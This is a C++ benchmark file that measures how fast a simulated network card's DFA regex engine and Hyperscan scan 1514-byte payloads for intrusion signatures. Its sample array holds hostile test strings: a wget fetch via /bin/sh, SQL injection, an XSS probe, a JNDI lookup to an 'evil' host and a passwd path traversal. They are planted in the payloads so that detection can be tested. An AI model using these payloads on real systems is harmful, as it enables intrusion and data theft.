// Scanning 1514-byte payloads, one core: the card model's walk of its
// regex groups (as its engine reads them back from the card's memories
// after the library loaded a DFA file) beside Hyperscan's block scan of
// the same payloads with the same regexes.  Both stop at the first match,
// as the card does.
//
// The regexes: the payload signatures of the compiler's oracle corpus (its
// sections from HTTP requests to malware markers),
// compiled by our compiler into the card's groups (increment mode); those
// it placed are the set both engines scan for.  The payloads: text with
// headers, words, letters and random bytes that no signature matches (the
// scan runs to the end, the common case), and the same with a sample of a
// signature planted at a random place (the scan stops at the match).
//
// The card model must not be the bottleneck of a virtual card at 1 Gbit/s:
// 81,274 frames of 1514 bytes a second.  The figure "Gbit/s" of each case
// is its frame rate times 1514 bytes.
#include <hs/hs.h>
#include <pthread.h>
#include <sched.h>
#include <sys/mman.h>
#include <unistd.h>

#include <cstdio>
#include <fstream>
#include <random>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "card_dfa.h"
#include "compile_command.h"
#include "peer_report.h"
#include "regex_list.h"
#include "regex_utils.h"

namespace {

using vr::sim::card::regex::CardGroup;

constexpr size_t kPayload = 1514;
constexpr size_t kPayloads = 4096;
constexpr int kBlockRams = 2;

void pin_to_cpu(int cpu)
{
	cpu_set_t set;
	CPU_ZERO(&set);
	CPU_SET(cpu % static_cast<int>(std::thread::hardware_concurrency()), &set);
	pthread_setaffinity_np(pthread_self(), sizeof(set), &set);
}

struct Setup {
	std::vector<std::string> placed;  // the regexes both engines scan for
	std::vector<CardGroup> groups;    // the card's groups, as its engine reads them
	hs_database_t *db = nullptr;
	std::vector<std::string> clean;    // no signature matches
	std::vector<std::string> planted;  // a signature's sample somewhere
	std::string error;
};

// A sample of each signature: what matches it most simply.
const char *const kSamples[] = {"GET /admin.php HTTP/1.1\r\n", "User-Agent: sqlmap/1.5\r\n", "' OR 1=1--",
				"UNION SELECT password FROM users", "/bin/sh -c wget http://x/y", "cmd.exe /c dir",
				"SSH-2.0-OpenSSH_8.9", "220 ProFTPD Server", "<script>alert(1)</script>",
				"${jndi:ldap://evil/a}", "../../../../etc/passwd", "MZ\x90\x00\x03"};

std::string payload(std::mt19937 &rng)
{
	static const char *words[] = {"GET ", "HTTP/1.1", "Server: ", "www.example.org", "Accept: */*", "Cookie: ",
				      "session=", "\r\n", "the ", "quick ", "brown ", "fox ", "2024-01-01 ", "12:00 "};
	std::string p;
	while (p.size() < kPayload) {
		const unsigned r = rng() % 4;
		if (r == 0)
			p += words[rng() % (sizeof(words) / sizeof(words[0]))];
		else if (r == 1)
			p += static_cast<char>('a' + rng() % 26);
		else if (r == 2)
			p += static_cast<char>(' ' + rng() % 95);
		else
			p += static_cast<char>(rng() % 256);
	}
	p.resize(kPayload);
	return p;
}

int first_match(unsigned, unsigned long long, unsigned long long, unsigned, void *ctx)
{
	*static_cast<bool *>(ctx) = true;
	return 1;  // the first match ends the scan, as on the card
}

// Loads the compiled groups into a region and register window of plain
// memory with the library, then reads them back as the card's engine does.
bool load_groups(const vr::regexc::DfaFile &f, Setup &s)
{
	char dir[] = "/tmp/vr-regex-bench-XXXXXX";
	if (::mkdtemp(dir) == nullptr)
		return false;
	const std::string path = std::string(dir) + "/groups.dfa";
	std::ofstream(path, std::ios::binary) << vr::regexc::dfa_file_bytes(f);
	const size_t region = size_t {VR_REGEX_REGION_PAGES} * VR_PAGE_SIZE;
	void *r = ::mmap(nullptr, region, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
	void *w = ::mmap(nullptr, VR_BAR0_MIN_SIZE, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS | MAP_NORESERVE,
			 -1, 0);
	bool ok = r != MAP_FAILED && w != MAP_FAILED;
	if (ok) {
		auto *rh = static_cast<regex_handler *>(r);
		rh->app_entries[0].pid = ::getpid();
		rh->app_entries[0].hw_vaddr = w;
		std::string p = path;
		ok = regex_load_dfa(rh, 1, p.data(), 0) == 1;
		if (ok)
			s.groups = vr::sim::card::regex::read_card_groups(vr::sim::card::Bar(w), kBlockRams);
	}
	::unlink(path.c_str());
	::rmdir(dir);
	if (r != MAP_FAILED)
		::munmap(r, region);
	if (w != MAP_FAILED)
		::munmap(w, VR_BAR0_MIN_SIZE);
	return ok;
}

Setup make_setup()
{
	Setup s;
	std::ifstream in(REGEX_CORPUS, std::ios::binary);
	std::ostringstream text;
	text << in.rdbuf();
	std::vector<vr::regexc::ListProblem> problems;
	std::vector<vr::regexc::ListEntry> signatures;
	for (vr::regexc::ListEntry &e : vr::regexc::read_regex_list(text.str(), problems))
		if (e.id >= 200 && e.id < 400)  // the signature sections
			signatures.push_back(std::move(e));
	const vr::regexc::ListOutcome out = vr::regexc::compile_entries(signatures, {});
	if (!out.file) {
		s.error = "compile: " + out.failure;
		return s;
	}
	if (!load_groups(*out.file, s)) {
		s.error = "the library did not load the compiled groups";
		return s;
	}
	std::vector<std::string> texts;
	std::vector<unsigned> flags, ids;
	for (size_t i = 0; i < out.entries.size(); i++) {
		if (out.group[i] < 0)
			continue;
		const std::string &t = out.entries[i].text;
		const bool caseless = t.rfind("(?i)", 0) == 0;
		s.placed.push_back(t);
		texts.push_back(caseless ? t.substr(4) : t);
		flags.push_back(HS_FLAG_DOTALL | HS_FLAG_SINGLEMATCH | (caseless ? HS_FLAG_CASELESS : 0));
		ids.push_back(static_cast<unsigned>(out.entries[i].id));
	}
	std::vector<const char *> exprs;
	for (const std::string &t : texts)
		exprs.push_back(t.c_str());
	hs_compile_error_t *err = nullptr;
	if (hs_compile_multi(exprs.data(), flags.data(), ids.data(), static_cast<unsigned>(exprs.size()), HS_MODE_BLOCK,
			     nullptr, &s.db, &err) != HS_SUCCESS) {
		s.error = std::string("hs_compile_multi: ") + (err && err->message ? err->message : "failed");
		hs_free_compile_error(err);
		return s;
	}
	// Payloads no signature matches (the scan runs to their end), and
	// the same with a signature's sample planted at a random place.
	hs_scratch_t *scratch = nullptr;
	if (hs_alloc_scratch(s.db, &scratch) != HS_SUCCESS) {
		s.error = "hs_alloc_scratch failed";
		return s;
	}
	auto matches = [&](const std::string &p) {
		bool hit = false;
		hs_scan(s.db, p.data(), static_cast<unsigned>(p.size()), 0, scratch, first_match, &hit);
		return hit;
	};
	std::mt19937 rng(2024);
	for (size_t tries = 0; s.clean.size() < kPayloads && tries < 100 * kPayloads; tries++) {
		std::string p = payload(rng);
		if (!matches(p))
			s.clean.push_back(std::move(p));
	}
	for (size_t i = 0; !s.clean.empty() && s.planted.size() < kPayloads && i < 100 * kPayloads; i++) {
		std::string p = s.clean[i % s.clean.size()];
		const std::string sample = kSamples[rng() % (sizeof(kSamples) / sizeof(kSamples[0]))];
		p.replace(rng() % (kPayload - sample.size()), sample.size(), sample);
		if (matches(p))
			s.planted.push_back(std::move(p));
	}
	hs_free_scratch(scratch);
	if (s.clean.size() < kPayloads || s.planted.size() < kPayloads)
		s.error = "too few payloads of each kind";
	return s;
}

const Setup &setup()
{
	static const Setup s = make_setup();
	return s;
}

void report_rate(benchmark::State &state, size_t matched)
{
	state.SetItemsProcessed(static_cast<int64_t>(state.iterations()));
	state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * kPayload));
	state.counters["Gbit/s"] = benchmark::Counter(static_cast<double>(state.iterations()) * kPayload * 8 / 1e9,
						      benchmark::Counter::kIsRate);
	state.counters["matched_share"] = static_cast<double>(matched) / static_cast<double>(state.iterations());
}

// state.range(0): 0 the clean payloads, 1 those with a sample planted.
const std::vector<std::string> &payloads_of(const Setup &s, const benchmark::State &state)
{
	return state.range(0) == 0 ? s.clean : s.planted;
}

void BM_CardDfaWalk(benchmark::State &state)
{
	const Setup &s = setup();
	if (!s.error.empty()) {
		state.SkipWithError(s.error.c_str());
		return;
	}
	const std::vector<std::string> &payloads = payloads_of(s, state);
	pin_to_cpu(0);
	size_t next = 0, matched = 0;
	for (auto _ : state) {
		const std::string &p = payloads[next];
		const uint32_t word =
			vr::sim::card::regex::scan_payload(s.groups, reinterpret_cast<const uint8_t *>(p.data()), p.size());
		benchmark::DoNotOptimize(word);
		matched += word != 0;
		next = (next + 1) % payloads.size();
	}
	report_rate(state, matched);
}

void BM_HyperscanBlockScan(benchmark::State &state)
{
	const Setup &s = setup();
	if (!s.error.empty()) {
		state.SkipWithError(s.error.c_str());
		return;
	}
	hs_scratch_t *scratch = nullptr;
	if (hs_alloc_scratch(s.db, &scratch) != HS_SUCCESS) {
		state.SkipWithError("hs_alloc_scratch failed");
		return;
	}
	const std::vector<std::string> &payloads = payloads_of(s, state);
	pin_to_cpu(0);
	size_t next = 0, matched = 0;
	for (auto _ : state) {
		const std::string &p = payloads[next];
		bool hit = false;
		hs_scan(s.db, p.data(), static_cast<unsigned>(p.size()), 0, scratch, first_match, &hit);
		matched += hit;
		next = (next + 1) % payloads.size();
	}
	hs_free_scratch(scratch);
	report_rate(state, matched);
}

BENCHMARK(BM_CardDfaWalk)->Name("RegexScan/CardDfaWalk")->Arg(0)->Arg(1)->MinTime(2.0);
BENCHMARK(BM_HyperscanBlockScan)->Name("RegexScan/Hyperscan")->Arg(0)->Arg(1)->MinTime(2.0);

}  // namespace

int main(int argc, char **argv)
{
	benchmark::Initialize(&argc, argv);
	const Setup &s = setup();
	if (s.error.empty()) {
		size_t live = 0, table = 0;
		for (const CardGroup &g : s.groups) {
			live += g.classes == 0 ? 0 : g.live_end / g.classes;
			table += g.next.size() * sizeof(g.next[0]);
		}
		std::printf("%zu signatures in %zu card groups (%zu states the walk can reach, %zu bytes of tables); "
			    "%zu payloads of %zu bytes of each kind\n",
			    s.placed.size(), s.groups.size(), live, table, s.clean.size(), kPayload);
	}
	vr::bench::PeerReporter reporter("frames/s");
	reporter.pair("1514 bytes, no match, one core", "RegexScan/CardDfaWalk/0/min_time:2.000",
		      "RegexScan/Hyperscan/0/min_time:2.000");
	reporter.pair("1514 bytes, a sample planted, one core", "RegexScan/CardDfaWalk/1/min_time:2.000",
		      "RegexScan/Hyperscan/1/min_time:2.000");
	benchmark::RunSpecifiedBenchmarks(&reporter);
	benchmark::Shutdown();
	std::printf("1 Gbit/s of 1514-byte frames is 81274 frames/s\n");
	return 0;
}
